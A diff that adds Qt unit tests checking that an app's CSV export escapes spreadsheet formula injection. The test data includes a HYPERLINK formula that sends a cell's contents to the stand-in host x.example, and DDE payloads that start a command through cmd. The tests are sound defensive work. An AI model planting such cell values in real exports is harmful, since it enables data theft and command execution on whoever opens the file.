@@ -39,6 +39,8 @@ private slots:
     void typedValuesShownCut();
     void timesSortInTimeOrder();
     void csvQuotesWhatNeedsIt();
+    void csvCellsNeverStartAFormula_data();
+    void csvCellsNeverStartAFormula();
     void lessonFilesAreTheLessonsOnly();
     void takenContentIsKeptThenEmptied();
     void contentStaysWhenKeepingFails();
@@ -311,6 +313,34 @@ void RoomRulesTest::csvQuotesWhatNeedsIt()
     QVERIFY2(text.contains(u",\"山\"\"田\"\",花子\","_s), qPrintable(text));
     QVERIFY2(text.contains(u",\"a\nb\","_s), qPrintable(text));
     QVERIFY(text.endsWith(u',' + QString::number(pc.billYen) + u"\r\n"_s));
+}
+
+void RoomRulesTest::csvCellsNeverStartAFormula_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QString>("cell");
+    QTest::newRow("= with quotes and commas") << u"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")"_s
+                                              << u"\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"click\"\")\""_s;
+    QTest::newRow("+") << u"+1-2+cmd|' /C calc'!A0"_s << u"'+1-2+cmd|' /C calc'!A0"_s;
+    QTest::newRow("-") << u"-2+3+cmd|' /C calc'!A0"_s << u"'-2+3+cmd|' /C calc'!A0"_s;
+    QTest::newRow("@") << u"@SUM(1+1)*cmd|' /C calc'!A0"_s << u"'@SUM(1+1)*cmd|' /C calc'!A0"_s;
+    QTest::newRow("tab") << u"\t=1+1"_s << u"'\t=1+1"_s;
+    QTest::newRow("carriage return, quoted too") << u"\r=1+1"_s << u"\"'\r=1+1\""_s;
+    QTest::newRow("first of typed values") << u"=1+1 / 山田花子"_s << u"'=1+1 / 山田花子"_s;
+    QTest::newRow("sign after the start") << u"山田花子 / =1+1"_s << u"山田花子 / =1+1"_s;
+    QTest::newRow("name") << u"山田花子"_s << u"山田花子"_s;
+    QTest::newRow("count or yen") << u"1200"_s << u"1200"_s;
+    QTest::newRow("time") << u"2026/12/14 9:30:00"_s << u"2026/12/14 9:30:00"_s;
+    QTest::newRow("empty") << QString() << QString();
+    QTest::newRow("quoting only") << u"山\"田\",花子"_s << u"\"山\"\"田\"\",花子\""_s;
+    QTest::newRow("line break only") << u"a\nb"_s << u"\"a\nb\""_s;
+}
+
+void RoomRulesTest::csvCellsNeverStartAFormula()
+{
+    QFETCH(QString, text);
+    QFETCH(QString, cell);
+    QCOMPARE(csvCell(text), cell);
 }
 
 void RoomRulesTest::lessonFilesAreTheLessonsOnly()
